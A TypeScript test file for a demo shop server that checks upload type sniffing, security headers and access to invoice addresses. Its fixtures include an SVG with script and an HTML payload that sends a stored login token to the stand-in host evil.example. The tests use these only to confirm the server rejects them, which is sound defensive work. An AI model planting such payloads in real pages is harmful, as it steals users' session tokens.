// @vitest-environment node
// What the demo server sends back: a shopper's upload is a picture by its
// bytes or nothing, every answer carries the headers of its kind, and an
// issued invoice is read only through the address handed to its buyer.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { mkdtempSync, mkdirSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { buildServer, type MockServer } from './server'
import { callApi, signInAs, TINY_PNG, uploadFile } from './handlers/_testing'

let dir: string
let app: MockServer
// Writes a tiny app build into a fresh temporary folder, so the /h5/ tests need no real build and
// runs do not share files.
beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'pelvaro-headers-'))
  mkdirSync(join(dir, 'assets'))
  writeFileSync(join(dir, 'index.html'), '<!doctype html><title>Pelvaro</title><script type="module" src="/h5/assets/index-Ab3_x9-Z.js"></script>')
  writeFileSync(join(dir, 'assets', 'index-Ab3_x9-Z.js'), 'export {}')
  app = await buildServer({ distDir: dir })
})
beforeEach(() => app.resetDb())
// The server closes before the folder it serves is removed.
afterAll(async () => {
  await app.close()
  rmSync(dir, { recursive: true, force: true })
})

/** "a b; c d e" → { a: 'b', c: 'd e' } */
function policy(header: unknown): Record<string, string> {
  // Lets tests compare policies without depending on directive order. For example "default-src
  // 'none'; sandbox" gives { 'default-src': "'none'", sandbox: '' }. A missing header gives {}, so
  // the comparison fails with a readable difference instead of throwing.
  return Object.fromEntries(
    String(header ?? '')
      .split(';')
      .map((d) => d.trim())
      .filter(Boolean)
      .map((d) => {
        const [name, ...values] = d.split(/\s+/)
        return [name, values.join(' ')]
      }),
  )
}

/**
 * Written out here instead of imported from security.ts, so a change to the directives there fails
 * these tests. It is matched with `toEqual`, so an added directive fails as well. The empty
 * `sandbox` lists no exceptions and so keeps every restriction.
 */
const PICTURE_POLICY = { 'default-src': "'none'", 'img-src': "'self'", 'style-src': "'unsafe-inline'", sandbox: '' }

/**
 * Carries script in two forms, an `onload` attribute and a script element.
 */
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage[\'pv:token\'])"><script>alert(1)</script></svg>')
const HTML = Buffer.from('<!doctype html><html><body><script>fetch("//evil.example/?t="+localStorage["pv:token"])</script></body></html>')
/**
 * Only the opening bytes are real and the rest is zero filler: enough to recognise the type, not
 * to decode a picture.
 */
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10]), Buffer.from('JFIF\0'), Buffer.alloc(32)])
const GIF = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64')
/**
 * RIFF stores its size little-endian and without the first 8 bytes: the buffer is 4 + 4 + 8 + 18 =
 * 34 bytes long, so the field holds 26 (0x1a).
 */
const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([0x1a, 0, 0, 0]), Buffer.from('WEBPVP8 '), Buffer.alloc(18)])

describe('picture uploads', () => {
  // The declared type is mostly a permitted one, so a check that believed the client would let
  // these through. The text 'PNG' spells the name without being a PNG signature, and the empty
  // file has no bytes to judge by.
  it.each([
    ['an SVG with a script', SVG, 'x.svg', 'image/svg+xml'],
    ['an SVG declared as a PNG', SVG, 'x.png', 'image/png'],
    ['HTML declared as a PNG', HTML, 'x.png', 'image/png'],
    ['HTML declared as a JPEG', HTML, 'x.jpg', 'image/jpeg'],
    ['plain text', Buffer.from('PNG'), 'x.png', 'image/png'],
    ['an empty file', Buffer.alloc(0), 'x.png', 'image/png'],
  ])('refuses %s and stores nothing', async (_n, body, filename, mime) => {
    const t = await signInAs(app)
    expect(await uploadFile(app, t, body, { filename, mime })).toMatchObject({ code: 0, msg: '只能上传图片' })
    // Relies on the reset before each test leaving no uploads behind.
    expect(app.db.uploads.size).toBe(0)
  })

  it.each([
    ['a PNG', TINY_PNG, 'image/png', 'png'],
    ['a JPEG', JPEG, 'image/jpeg', 'jpg'],
    ['a GIF', GIF, 'image/gif', 'gif'],
    ['a WebP', WEBP, 'image/webp', 'webp'],
  ])('stores %s under the type its bytes hold, whatever the client declared', async (_n, body, mime, ext) => {
    const t = await signInAs(app)
    // Every case is declared as SVG, in name and in type, so the expected extension and content
    // type can only come from the bytes.
    const r = await uploadFile(app, t, body, { filename: 'x.svg', mime: 'image/svg+xml' })
    expect(r.code).toBe(1)
    // The answer holds an absolute address; `inject` needs just its path.
    const { pathname } = new URL(r.data.path)
    expect(pathname).toMatch(new RegExp(`^/upload/u/\\d+\\.${ext}$`))
    const got = await app.inject({ url: pathname })
    expect(got.headers['content-type']).toBe(mime)
    expect(got.headers['x-content-type-options']).toBe('nosniff')
    expect(policy(got.headers['content-security-policy'])).toEqual(PICTURE_POLICY)
    // Compared as raw bytes, since reading the body as text would damage binary data.
    expect(got.rawPayload.equals(body)).toBe(true)
  })
})

describe('headers of each answer', () => {
  // Covers both the page and a script file, which must carry the same headers.
  it.each(['/h5/', '/h5/assets/index-Ab3_x9-Z.js'])('%s: the app runs only its own scripts and cannot be framed', async (url) => {
    const res = await app.inject({ url })
    expect(res.statusCode).toBe(200)
    const csp = policy(res.headers['content-security-policy'])
    // The demo's operator list is empty, so `img-src` and `connect-src` name no outside host.
    // `toMatchObject` ignores directives not listed here.
    expect(csp).toMatchObject({
      'default-src': "'self'",
      'script-src': "'self'",
      'object-src': "'none'",
      'base-uri': "'self'",
      'frame-ancestors': "'none'",
      'img-src': "'self' data: blob:",
      'connect-src': "'self' blob:",
      'frame-src': "'self'",
    })
    // No directive may hold a wildcard or `unsafe-eval`. `unsafe-inline` is checked for scripts
    // alone, because `style-src` allows it on purpose.
    expect(Object.values(csp).join(' ')).not.toMatch(/unsafe-eval|\*/)
    expect(csp['script-src']).not.toContain('unsafe-inline')
    expect(res.headers).toMatchObject({
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'strict-origin-when-cross-origin',
      'x-frame-options': 'DENY',
      'permissions-policy': 'camera=(self), geolocation=(self)',
    })
  })

  it('API answers are never sniffed or kept', async () => {
    // Sent without token or fields: only the headers matter, not whether the call succeeds.
    const res = await app.inject({ method: 'POST', url: '/api/v1/5d5fa8984f0c2' })
    expect(res.headers).toMatchObject({ 'x-content-type-options': 'nosniff', 'cache-control': 'no-store' })
    expect(res.headers['content-type']).toContain('application/json')
  })

  it.each(['/upload/goods/c3/g8-1.png', '/xcx/images/logo.png'])('the drawn picture %s runs nothing when opened on its own', async (url) => {
    const res = await app.inject({ url })
    expect(res.headers['x-content-type-options']).toBe('nosniff')
    expect(policy(res.headers['content-security-policy'])).toEqual(PICTURE_POLICY)
  })
})

describe('issued invoices', () => {
  // Plays the merchant's side through the test-only routes.
  const hook = async (path: string) => (await app.inject({ method: 'POST', url: '/__mock/' + path })).json()

  it('are read through the address handed to the buyer, never by the order number alone', async () => {
    const t = await signInAs(app)
    // Asks for 50 rows so that a suitable order is not missed on a short first page.
    const rows = (await callApi(app, 'postOrderList', { type: 'unreceive', page: 1, list_rows: 50 }, t)).data.data as Array<Record<string, unknown>>
    const order = rows.find((o) => o.order_type === 3 && o.invoice_status === 0 && o.refund_count === 0)!
    const title = '林小满科技'
    // The buyer has to apply first; the hook below then issues the invoice for that same order.
    expect((await callApi(app, 'postApplyInvoice', { order_sn: String(order.order_sn), invoice_type: 1, invoice_title: title, invoice_mobile: '13800138000', invoice_email: 'a@b.cn' }, t)).code).toBe(1)
    const issued = await hook(`invoice/${order.order_sn}/issue`)
    const { pathname } = new URL(issued.data.invoice_img)
    expect(pathname).not.toContain(String(order.order_sn))
    // No token is sent: holding the address is what gives access, which is why it must not contain
    // the order number.
    const own = await app.inject({ url: pathname })
    expect(own.body).toContain(title)
    expect(policy(own.headers['content-security-policy'])).toEqual(PICTURE_POLICY)
    // Checks the body for the title, not the status, so either an error or some other picture is
    // an acceptable answer to a guessed address.
    for (const guess of [`/upload/invoice/${order.order_sn}.svg`, `/upload/invoice/${order.order_sn}`]) {
      expect((await app.inject({ url: guess })).body).not.toContain(title)
    }
  })
})
